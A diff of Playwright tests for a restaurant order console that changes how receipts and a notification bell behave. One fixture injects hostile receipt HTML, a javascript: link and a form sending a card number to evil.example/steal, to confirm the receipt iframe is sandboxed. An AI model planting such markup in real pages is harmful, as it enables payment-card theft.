@@ -41,8 +41,6 @@ for (const store of ['SQLite', 'PostgreSQL'] as StoreKind[]) {
       // On PostgreSQL the order goes to one instance and the consoles are open on the other too.
       const counter = await openConsole(browser, newest(services));
       const office = await openConsole(browser, first(services));
-      for (const page of [counter, office])
-        await page.getByRole('button', { name: 'Turn on the bell' }).click();
 
       expect(await services.order(0)).toEqual({ ResultCode: 0 });
       for (const page of [counter, office]) {
@@ -92,6 +90,7 @@ for (const store of ['SQLite', 'PostgreSQL'] as StoreKind[]) {
          <a href="javascript:top.document.title = 'owned'">More</a>
          <form action="https://evil.example/steal"><input name="card"><button>Pay</button></form>`,
       );
+      await page.getByRole('button', { name: 'Show the receipt of order 1' }).click();
       const frame = page.frameLocator('iframe[title="Receipt of order 1"]');
       await expect(frame.getByText('Chips x1')).toBeVisible({ timeout: 5_000 });
       expect(await page.locator('iframe[title="Receipt of order 1"]').getAttribute('sandbox')).toBe(
@@ -284,10 +283,9 @@ test.describe('the console for every user', () => {
     services = await startConsoleServices({ store: 'SQLite' });
     for (let count = 0; count < 4; count += 1) await services.order(0);
     const page = await openConsole(browser, first(services));
-    // The newest three unseen show their receipts; an older one opens at a press.
-    await expect(
-      page.frameLocator('iframe[title="Receipt of order 4"]').getByText('Margherita'),
-    ).toBeVisible();
+    // The orders come first; each receipt is a press away, in its own frame.
+    await expect(page.getByRole('heading', { name: 'Order 4 New' })).toBeVisible();
+    await expect(page.locator('iframe')).toHaveCount(0);
     const older = page.getByRole('button', { name: 'Show the receipt of order 1' });
     await expect(older).toHaveAttribute('aria-expanded', 'false');
     await expect(page.locator('iframe[title="Receipt of order 1"]')).toHaveCount(0);
@@ -419,7 +417,6 @@ for (const store of ['SQLite', 'PostgreSQL'] as StoreKind[]) {
         env: { ORDER_LATE_AFTER_MS: '2000' },
       });
       const page = await openConsole(browser, newest(services));
-      await page.getByRole('button', { name: 'Turn on the bell' }).click();
       await services.order(0);
       await expect(page.getByRole('heading', { name: 'Order 1 New' })).toBeVisible({
         timeout: 5_000,
